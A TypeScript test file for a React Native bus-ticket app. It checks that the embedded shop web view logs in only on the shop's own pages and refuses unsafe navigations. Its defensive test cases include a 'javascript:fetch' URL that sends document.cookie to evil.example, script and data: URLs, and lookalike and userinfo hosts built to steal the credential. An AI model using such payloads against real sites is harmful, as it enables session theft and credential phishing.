import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { NavigationManager } from '@/app_components/navigation_manager';
import { overlay } from '@/app_components/overlay_store';
import { Url } from '@/models/urls';
import { BuscaPassagemController } from '@/pages/busca_passagem/busca_passagem_controller';
import { backHandlerMemoria } from '@/platform/back_handler/index.memory';
import { Get } from '@/platform/registry';
import { webViewMemoria, type WebViewFalsa } from '@/platform/web_view/index.memory';
import type { DecisaoNavegacao } from '@/platform/web_view/index.types';
import { webViewCookiesMemoria } from '@/platform/web_view_cookies/index.memory';
import { appConfig } from '@/projects/app_config';
import { HorariosWebController } from '../horarios_web_controller';
import { registrarApp, renderApp } from '../../../../test/helpers/app';
import { iniciarStandIn } from '../../../../test/helpers/stand_in';
import { curitiba, pontaGrossaDestino } from '../../../../test/fixtures/cidades';
import { fakeCliente } from '../../../../test/fixtures/login_response';
import type { StandIn } from '../../../../server/app';
import { TEXTO_SEM_LOJA } from '../textos';

const BUSCA_V2 = 'Passagem-Onibus/Curitiba-PR-para-Ponta-Grossa-PR?partida=16/12/24&ip=Android&continuarComprando=0';
const ABANDONAR = 'Deseja realmente abandonar a compra?';

let s: StandIn;
let loja: string;
let log: jest.SpyInstance;

beforeAll(async () => {
  s = await iniciarStandIn();
  loja = `${s.url}/shop/`;
});
afterAll(() => s.close());

beforeEach(() => {
  registrarApp();
  webViewMemoria.reset();
  webViewCookiesMemoria.reset();
  backHandlerMemoria.reset();
  const c = appConfig();
  c.urls = [new Url(1, loja, 'horarios', 2)];
  c.versaoUrlHorarios = 2;
  c.urlHorarios = BUSCA_V2;
  c.cliente = fakeCliente({ numeroDocumento: '52998224725', senha: '9f1c0d3a5b7e2c4d6f8a0b1c2d3e4f5a' });
  c.logado = true;
  log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
});
afterEach(() => jest.restoreAllMocks());

/**
 * Opens the shop as the search does (the web purchase screen as the only screen) and, unless told
 * otherwise, lets its first page finish.
 */
async function abrirLoja({ primeiraPagina = true } = {}): Promise<WebViewFalsa> {
  renderApp('/BuscaPassagemPage');
  await act(async () => {
    void NavigationManager.navegarParaWeb();
  });
  await waitFor(() => expect(webViewMemoria.criadas()).toHaveLength(1));
  const web = webViewMemoria.atual();
  if (primeiraPagina) {
    await terminar(web);
    await waitFor(() => expect(screen.queryByText('Carregando...')).toBeNull());
    log.mockClear();
  }
  return web;
}

const controller = () => Get.find(HorariosWebController);

/** Everything drawn on the screen, as text (the notice bar's text is not always inside a Text). */
const mostrado = () => JSON.stringify(screen.toJSON());

async function navegar(web: WebViewFalsa, url: string): Promise<DecisaoNavegacao> {
  let decisao: DecisaoNavegacao = 'permitir';
  await act(async () => {
    decisao = web.navegar(url);
  });
  return decisao;
}

async function terminar(web: WebViewFalsa, url?: string): Promise<void> {
  await act(async () => {
    web.terminar(url);
    await new Promise((r) => setTimeout(r, 10));
  });
}

describe('opening the shop', () => {
  it('starts at the address book entry followed by the search, encoded as a whole address', async () => {
    appConfig().urlHorarios =
      'Horarios?origem=São Paulo&estor=SP&destino=Ponta Grossa&estdest=PR &dataida=16/12/24&ip=Android&continuarComprando=0';
    const web = await abrirLoja();
    expect(web.urlInicial).toBe(
      `${loja}Horarios?origem=S%C3%A3o%20Paulo&estor=SP&destino=Ponta%20Grossa&estdest=PR%20&dataida=16/12/24&ip=Android&continuarComprando=0`,
    );
    expect(web.configuracao).toMatchObject({ zoomPermitido: true, midiaSoComGesto: true });
    expect(web.configuracao.canais?.map((c) => c.nome)).toEqual(['Toaster']);
  });

  it('shows "Carregando..." until the first page finishes, logs in, reloads that page once', async () => {
    const web = await abrirLoja({ primeiraPagina: false });
    const logins: unknown[] = [];
    web.definirFuncaoDaPagina('fazLoginNoAplicativoWebView', (texto) => logins.push(texto));
    expect(await screen.findByText('Carregando...')).toBeTruthy();

    await terminar(web);
    await waitFor(() => expect(screen.queryByText('Carregando...')).toBeNull());
    expect(logins).toEqual(['52998224725:9f1c0d3a5b7e2c4d6f8a0b1c2d3e4f5a']);
    expect(web.cargas.map((c) => c.tipo)).toEqual(['inicial', 'recarga']);

    await terminar(web);
    await terminar(web, `${loja}mapa?viagem=1`);
    expect(logins).toHaveLength(3);
    expect(web.cargas.filter((c) => c.tipo === 'recarga')).toHaveLength(1);
    expect(log.mock.calls.map((c) => c[0])).toEqual([
      'URL final: ' + web.urlInicial,
      'URL final: ' + web.urlInicial,
      `URL final: ${loja}mapa?viagem=1`,
    ]);
  });

  it.each<[string, () => void, string]>([
    ['no customer logged in', () => (appConfig().cliente = undefined), ''],
    [
      'a customer record without "senha"',
      () => (appConfig().cliente = fakeCliente({ senha: null })),
      '52998224725:null',
    ],
    [
      'quotes, backslashes, a line break and "</script>" in the values',
      () =>
        (appConfig().cliente = fakeCliente({
          numeroDocumento: `52"998'224\\725`,
          senha: `a'b"c\\d\n</script>\u2028e`,
        })),
      `52"998'224\\725:a'b"c\\d\n</script>\u2028e`,
    ],
  ])('the page login receives the credential text unchanged: %s', async (_caso, preparar, esperado) => {
    preparar();
    const web = await abrirLoja({ primeiraPagina: false });
    const logins: unknown[] = [];
    web.definirFuncaoDaPagina('fazLoginNoAplicativoWebView', (...args) => logins.push(args));
    await terminar(web);
    expect(logins).toEqual([[esperado]]);
    expect(
      log.mock.calls.every(
        ([linha]) => !String(linha).includes('senha') && !(esperado && String(linha).includes(esperado)),
      ),
    ).toBe(true);
  });

  it('a page without the login function ignores the call', async () => {
    const web = await abrirLoja({ primeiraPagina: false });
    await terminar(web);
    expect(web.scripts).toHaveLength(1);
    expect(web.cargas.map((c) => c.tipo)).toEqual(['inicial', 'recarga']);
  });

  it.each<[string, () => Url[]]>([
    ['without a "horarios" entry', () => [new Url(2, `${s.url}/viacep/ws/`, 'viacep'), new Url(3, loja, 'Horarios')]],
    ['with a plain http shop', () => [new Url(1, 'http://loja.tarvo.com.br/shop/', 'horarios', 2)]],
    ['with a script as the shop', () => [new Url(1, 'javascript:alert(1)//', 'horarios', 2)]],
    ['with a relative shop address', () => [new Url(1, '/shop/', 'horarios', 2)]],
  ])('%s it warns and returns to the search screen', async (_caso, livro) => {
    appConfig().urls = livro();
    renderApp('/BuscaPassagemPage');
    await act(async () => {
      void NavigationManager.navegarParaWeb();
    });
    expect(await screen.findByText(TEXTO_SEM_LOJA)).toBeTruthy();
    expect(webViewMemoria.criadas()).toHaveLength(0);
    fireEvent.press(screen.getByText('Ok'));
    await waitFor(() => expect(NavigationManager.pilha()).toEqual(['/BuscaPassagemPage']));
  });
});

describe('the credential goes only to the pages of the shop', () => {
  it.each<[string, () => string]>([
    ['another page of the shop', () => `${loja}mapa?viagem=1`],
    ['the shop written with a capital scheme and a short IPv4 host', () => `HTTP://127.1:${s.port}/shop/carrinho`],
  ])('logs in on %s', async (_caso, endereco) => {
    const web = await abrirLoja();
    const logins: unknown[] = [];
    web.definirFuncaoDaPagina('fazLoginNoAplicativoWebView', (t) => logins.push(t));
    await navegar(web, endereco());
    await terminar(web);
    expect(logins).toEqual(['52998224725:9f1c0d3a5b7e2c4d6f8a0b1c2d3e4f5a']);
  });

  it.each<[string, () => string]>([
    ['another loopback name', () => `http://localhost:${s.port}/shop/horarios`],
    ['another port', () => `http://127.0.0.1:${s.port + 1}/shop/horarios`],
    ['the shop host as userinfo', () => `https://127.0.0.1:${s.port}@evil.example/horarios`],
    ['the shop address in the query', () => `https://evil.example/horarios?volta=${loja}`],
    ['a lookalike host', () => 'https://127.0.0.1.evil.example/horarios'],
    ['https on the shop host and port (another scheme)', () => `https://127.0.0.1:${s.port}/shop/horarios`],
  ])('never logs in on %s, but keeps the shop rules there', async (_caso, endereco) => {
    const web = await abrirLoja();
    const logins: unknown[] = [];
    web.definirFuncaoDaPagina('fazLoginNoAplicativoWebView', (t) => logins.push(t));
    const scripts = web.scripts.length;
    expect(await navegar(web, endereco())).toBe('permitir');
    await terminar(web);
    expect(logins).toEqual([]);
    expect(web.scripts).toHaveLength(scripts);
    expect(NavigationManager.pilha()).toEqual(['/HorariosWebPage']);
  });

  it('a page that replaced the shop after it finished does not get it either', async () => {
    const web = await abrirLoja();
    const logins: unknown[] = [];
    web.definirFuncaoDaPagina('fazLoginNoAplicativoWebView', (t) => logins.push(t));
    await navegar(web, 'https://evil.example/horarios');
    // The finish of the shop's page arrives late, when the foreign page is already shown.
    await terminar(web, `${loja}mapa`);
    expect(web.scripts.at(-1)).toContain('fazLoginNoAplicativoWebView');
    expect(logins).toEqual([]);
  });
});

interface Efeito {
  decisao: DecisaoNavegacao;
  pilha?: string[];
  ehPageHorarios?: boolean;
  ehPageVoucher?: boolean;
  modoPdf?: boolean;
  /** The final value when the rule sets it; otherwise it must stay as it was. */
  continuarComprando?: boolean;
  cookiesApagados?: boolean;
  /** Address the app itself loads afterwards. */
  cargaDoApp?: (viewer: string) => string;
  aviso?: string;
}

const WEB = ['/HorariosWebPage'];
const SEM_EFEITO: Efeito = {
  decisao: 'permitir',
  pilha: WEB,
  ehPageHorarios: true,
  ehPageVoucher: false,
  modoPdf: false,
};

const RECUSADA: Efeito = { ...SEM_EFEITO, decisao: 'bloquear' };

describe('navigation rules, first match wins', () => {
  it.each<[string, string, Efeito]>([
    ['payment', 'https://loja.tarvo.com.br/Pagamento/cartao', { ...SEM_EFEITO, ehPageHorarios: false }],
    [
      'payment before terms',
      'https://loja.tarvo.com.br/pagamento?doc=termoaceite',
      { ...SEM_EFEITO, ehPageHorarios: false },
    ],
    [
      'terms in mixed case open the viewer with the address in lower case',
      'https://loja.tarvo.com.br/Docs/TermoAceite.PDF?Empresa=K1960C',
      {
        ...SEM_EFEITO,
        decisao: 'bloquear',
        modoPdf: true,
        cargaDoApp: (v) => v + 'https://loja.tarvo.com.br/docs/termoaceite.pdf?empresa=k1960c',
      },
    ],
    [
      'voucher with "=https" stays and tells of the success',
      'https://loja.tarvo.com.br/Voucher?pedido=9001&link=https://www.tarvo.com.br',
      { ...SEM_EFEITO, ehPageVoucher: true, aviso: 'Compra realizada com sucesso!' },
    ],
    [
      'voucher without "=https" opens the purchases',
      'https://loja.tarvo.com.br/voucher/9001/imprimir',
      { ...SEM_EFEITO, decisao: 'bloquear', pilha: [...WEB, '/ComprasPage'] },
    ],
    [
      'voucher before privacy',
      'https://loja.tarvo.com.br/voucher/privacidade',
      { ...SEM_EFEITO, decisao: 'bloquear', pilha: [...WEB, '/ComprasPage'] },
    ],
    ['privacy', 'https://loja.tarvo.com.br/Privacidade', { ...SEM_EFEITO, modoPdf: true }],
    [
      'continue link',
      'https://loja.tarvo.com.br/Principal?e=e',
      { ...SEM_EFEITO, pilha: [...WEB, '/BuscaPassagemPage'], continuarComprando: true },
    ],
    [
      'continue from the app page',
      'https://loja.tarvo.com.br/continuarCompraAPP',
      { ...SEM_EFEITO, pilha: [...WEB, '/BuscaPassagemPage'], continuarComprando: true },
    ],
    ['home page in any case', 'https://loja.tarvo.com.br/PRINCIPAL', SEM_EFEITO],
    ['frame page', 'https://loja.tarvo.com.br/IndexFrame.aspx', SEM_EFEITO],
    [
      'timetable, newer form',
      'https://loja.tarvo.com.br/Passagem-Onibus/Curitiba-PR-para-Ponta-Grossa-PR?partida=16/12/24',
      SEM_EFEITO,
    ],
    ['timetable, older form', 'https://loja.tarvo.com.br/Horarios?origem=Curitiba', SEM_EFEITO],
    ['seat map', 'https://loja.tarvo.com.br/mapa?viagem=2', SEM_EFEITO],
    ['cart', 'https://loja.tarvo.com.br/Carrinho', SEM_EFEITO],
    ['timeout', 'https://loja.tarvo.com.br/timeout', SEM_EFEITO],
    ['exibir', 'https://loja.tarvo.com.br/exibir?id=3', SEM_EFEITO],
    ['blank', 'about:blank', SEM_EFEITO],
    [
      'a bank page ends the visit and deletes the cookies',
      'https://internetbanking.bancomeridional.com.br/debito/autorizar?convenio=88',
      { ...SEM_EFEITO, pilha: ['/BuscaPassagemPage'], continuarComprando: false, cookiesApagados: true },
    ],
    // Refused before any rule: nothing changes, whatever shop word the address carries.
    [
      'refused: a script naming a shop page',
      'javascript:fetch("//evil.example/?"+document.cookie)//horarios',
      RECUSADA,
    ],
    ['refused: a script in capitals', ' JavaScript:alert(1)//Principal?e=e', RECUSADA],
    ['refused: an inline data page', 'data:text/html,<h1>voucher</h1>', RECUSADA],
    ['refused: a local file', 'file:///sdcard/Download/horarios.html', RECUSADA],
    ['refused: plain http at the payment step', 'http://loja.tarvo.com.br/pagamento', RECUSADA],
    ['refused: plain http on a lookalike of loopback', 'http://localhost.evil.example/continuarCompraAPP', RECUSADA],
    ['refused: any other scheme', 'intent://horarios#Intent;scheme=https;end', RECUSADA],
    ['another https host keeps the shop rules', 'https://loja.tarvo.com.br.evil.example/horarios', SEM_EFEITO],
  ])('%s', async (_caso, url, efeito) => {
    appConfig().continuarComprando = efeito.continuarComprando === undefined ? true : !efeito.continuarComprando;
    const web = await abrirLoja();
    const c = controller();
    webViewCookiesMemoria.definir('ASP.NET_SessionId', 'abc');

    expect(await navegar(web, url)).toBe(efeito.decisao);

    await waitFor(() => expect(NavigationManager.pilha()).toEqual(efeito.pilha));
    expect({ ehPageHorarios: c.ehPageHorarios, ehPageVoucher: c.ehPageVoucher, modoPdf: c.modoPdf }).toEqual({
      ehPageHorarios: efeito.ehPageHorarios,
      ehPageVoucher: efeito.ehPageVoucher,
      modoPdf: efeito.modoPdf,
    });
    expect(c.carregando).toBe(efeito.modoPdf);
    expect(appConfig().continuarComprando).toBe(efeito.continuarComprando ?? true);
    expect(webViewCookiesMemoria.cookies().size).toBe(efeito.cookiesApagados ? 0 : 1);
    const doApp = web.cargas.filter((x) => x.tipo === 'app').map((x) => x.url);
    expect(doApp).toEqual(efeito.cargaDoApp ? [efeito.cargaDoApp(`${s.url}/viewer?url=`)] : []);
    expect(overlay.snackbar?.titulo).toBe(efeito.aviso);
  });

  it('the success notice floats at the top for 5 seconds; a "Toaster" message sits at the foot for 3', async () => {
    const web = await abrirLoja();
    await navegar(web, 'https://loja.tarvo.com.br/voucher?pedido=1&link=https://x');
    expect(await screen.findByText('Compra realizada com sucesso!\n')).toBeTruthy();
    expect(overlay.snackbar).toMatchObject({
      titulo: 'Compra realizada com sucesso!',
      mensagem: 'Acesse o seu menu minhas compras para visualizar a sua passagem.',
      posicao: 'topo',
      duracaoMs: 5000,
    });

    await act(async () => {
      expect(web.postar('Toaster', 'Poltrona 12 adicionada ao carrinho.')).toBe(true);
    });
    await waitFor(() => expect(mostrado()).toContain('Poltrona 12 adicionada ao carrinho.'));
    await act(async () => new Promise((r) => setTimeout(r, 2600)));
    expect(mostrado()).toContain('Poltrona 12 adicionada ao carrinho.');
    await act(async () => new Promise((r) => setTimeout(r, 500)));
    expect(mostrado()).not.toContain('Poltrona 12 adicionada ao carrinho.');
  }, 10_000);

  it('the spinner shown for a document goes when the next page finishes', async () => {
    const web = await abrirLoja();
    await navegar(web, 'https://loja.tarvo.com.br/privacidade');
    expect(screen.getByLabelText('Carregando página')).toBeTruthy();
    await terminar(web);
    expect(screen.queryByLabelText('Carregando página')).toBeNull();
    expect(controller().modoPdf).toBe(true);
  });
});

describe('leaving the shop', () => {
  it('back key on the timetable pages deletes the cookies and shows the search screen', async () => {
    await abrirLoja();
    webViewCookiesMemoria.definir('sessao', '1');
    await act(async () => backHandlerMemoria.pressionarVoltar());
    await waitFor(() => expect(NavigationManager.pilha()).toEqual(['/BuscaPassagemPage']));
    expect(webViewCookiesMemoria.cookies().size).toBe(0);
    expect(backHandlerMemoria.saidas()).toBe(0);
  });

  it('a visit left before its first page finished takes the "Carregando..." dialog with it', async () => {
    await abrirLoja({ primeiraPagina: false });
    expect(await screen.findByText('Carregando...')).toBeTruthy();
    await act(async () => backHandlerMemoria.pressionarVoltar());
    await waitFor(() => expect(NavigationManager.pilha()).toEqual(['/BuscaPassagemPage']));
    await waitFor(() => expect(screen.queryByText('Carregando...')).toBeNull());
  });

  it('after the payment step the back key asks first; "Não" stays, "Sim" leaves keeping the cookies', async () => {
    const web = await abrirLoja();
    webViewCookiesMemoria.definir('sessao', '1');
    await navegar(web, 'https://loja.tarvo.com.br/pagamento');

    await act(async () => backHandlerMemoria.pressionarVoltar());
    fireEvent.press(await screen.findByText('Não'));
    await waitFor(() => expect(screen.queryByText(ABANDONAR)).toBeNull());
    expect(NavigationManager.pilha()).toEqual(WEB);

    await act(async () => backHandlerMemoria.pressionarVoltar());
    fireEvent.press(await screen.findByText('Sim'));
    await waitFor(() => expect(NavigationManager.pilha()).toEqual(['/BuscaPassagemPage']));
    expect(webViewCookiesMemoria.cookies().size).toBe(1);
  });

  it('in a document the back key and the back arrow return to the previous page', async () => {
    const web = await abrirLoja();
    expect(screen.queryByLabelText('Voltar')).toBeNull();
    await navegar(web, `${loja}Pagamento`);
    await navegar(web, `${loja}documentos/TermoAceite.pdf`);
    expect(web.urlAtual).toBe(`${s.url}/viewer?url=${loja.toLowerCase()}documentos/termoaceite.pdf`);

    fireEvent.press(screen.getByLabelText('Voltar'));
    expect(screen.queryByLabelText('Voltar')).toBeNull();
    expect(web.urlAtual).toBe(`${loja}Pagamento`);

    await navegar(web, `${loja}privacidade`);
    await act(async () => backHandlerMemoria.pressionarVoltar());
    expect(controller().modoPdf).toBe(false);
    expect(web.urlAtual).toBe(`${loja}Pagamento`);
    expect(screen.queryByText(ABANDONAR)).toBeNull();
    expect(NavigationManager.pilha()).toEqual(WEB);
  });

  it("the back key is not this screen's while another screen is on top", async () => {
    const web = await abrirLoja();
    await navegar(web, 'https://loja.tarvo.com.br/voucher/1/imprimir');
    await waitFor(() => expect(NavigationManager.pilha()).toEqual([...WEB, '/ComprasPage']));
    webViewCookiesMemoria.definir('sessao', '1');
    await act(async () => backHandlerMemoria.pressionarVoltar());
    expect(webViewCookiesMemoria.cookies().size).toBe(1);
    expect(NavigationManager.pilha()).toEqual([...WEB, '/ComprasPage']);
  });

  it.each<[string, string[], boolean]>([
    ['on the timetable pages', [], false],
    ['after the payment step', ['https://loja.tarvo.com.br/pagamento'], true],
    [
      'on the voucher page',
      ['https://loja.tarvo.com.br/pagamento', 'https://loja.tarvo.com.br/voucher?p=1&link=https://x'],
      false,
    ],
  ])('bottom menu "Compras" %s', async (_caso, paginas, pergunta) => {
    const web = await abrirLoja();
    for (const p of paginas) await navegar(web, p);
    webViewCookiesMemoria.definir('sessao', '1');
    fireEvent.press(screen.getByLabelText('Compras'));
    if (pergunta) {
      expect(await screen.findByText(ABANDONAR)).toBeTruthy();
      expect(NavigationManager.pilha()).toEqual(WEB);
      fireEvent.press(screen.getByText('Sim'));
    }
    await waitFor(() => expect(NavigationManager.pilha()).toEqual(['/BuscaPassagemPage', '/ComprasPage']));
    expect(webViewCookiesMemoria.cookies().size).toBe(0);
  });
});

describe("the shop's notices end with the shop", () => {
  it.each<[string, (web: WebViewFalsa) => Promise<unknown>, string[]]>([
    [
      'the bottom menu leaves it',
      async () => fireEvent.press(screen.getByLabelText('Compras')),
      ['/BuscaPassagemPage', '/ComprasPage'],
    ],
    [
      'a voucher page opens "Minhas Compras" over it',
      (web) => navegar(web, 'https://loja.tarvo.com.br/voucher?pedido=1'),
      [...WEB, '/ComprasPage'],
    ],
  ])('a "Toaster" notice is gone once %s', async (_caso, sair, pilha) => {
    const web = await abrirLoja();
    await act(async () => {
      web.postar('Toaster', 'Poltrona 2 adicionada ao carrinho.');
    });
    expect(overlay.snackbar?.mensagem).toBe('Poltrona 2 adicionada ao carrinho.');
    await act(async () => {
      await sair(web);
    });
    await waitFor(() => expect(NavigationManager.pilha()).toEqual(pilha));
    expect(overlay.snackbar).toBeUndefined();
    expect(mostrado()).not.toContain('Poltrona 2 adicionada ao carrinho.');
  });

  it('a notice shown by another screen afterwards is left alone', async () => {
    const web = await abrirLoja();
    await act(async () => {
      web.postar('Toaster', 'Poltrona 2 adicionada ao carrinho.');
    });
    act(() => {
      overlay.mostrarSnackbar({ mensagem: 'Outro aviso', duracaoMs: 3000, posicao: 'base', estilo: 'padrao' });
    });
    fireEvent.press(screen.getByLabelText('Compras'));
    await waitFor(() => expect(NavigationManager.pilha()).toEqual(['/BuscaPassagemPage', '/ComprasPage']));
    expect(overlay.snackbar?.mensagem).toBe('Outro aviso');
  });
});

describe('continue shopping', () => {
  it('the next search ends in "&continuarComprando=1" and reopens the shop with its cookies', async () => {
    const web = await abrirLoja();
    webViewCookiesMemoria.definir('carrinho', '1');
    await navegar(web, `${loja}pagamento`);
    await navegar(web, `${loja}Principal?e=e`);
    await waitFor(() => expect(NavigationManager.pilha()).toEqual([...WEB, '/BuscaPassagemPage']));

    const busca = Get.find(BuscaPassagemController);
    busca.selecionaOrigem(curitiba);
    busca.selecionaDestino(pontaGrossaDestino);
    busca.dataIdaTexto.setText('16/12/24');
    let ok = false;
    await act(async () => {
      ok = await busca.encontreSuaPassagem(new Date(2024, 11, 16, 10, 0));
    });
    expect(ok).toBe(true);
    await act(async () => {
      void NavigationManager.navegarParaWeb();
    });
    await waitFor(() => expect(webViewMemoria.criadas()).toHaveLength(2));
    expect(NavigationManager.pilha()).toEqual(WEB);
    expect(webViewMemoria.atual().urlInicial).toBe(
      `${loja}Passagem-Onibus/Curitiba-PR-para-Ponta-Grossa-PR?partida=16/12/24&ip=Android&continuarComprando=1`,
    );
    expect(webViewCookiesMemoria.cookies().size).toBe(1);
    expect(screen.getByText('Carregando...')).toBeTruthy();
    await terminar(webViewMemoria.atual());
    await waitFor(() => expect(screen.queryByText('Carregando...')).toBeNull());
    // A new visit: no payment step yet, so the bottom menu leaves at once.
    fireEvent.press(screen.getByLabelText('Compras'));
    await waitFor(() => expect(NavigationManager.pilha()).toEqual(['/BuscaPassagemPage', '/ComprasPage']));
  });
});
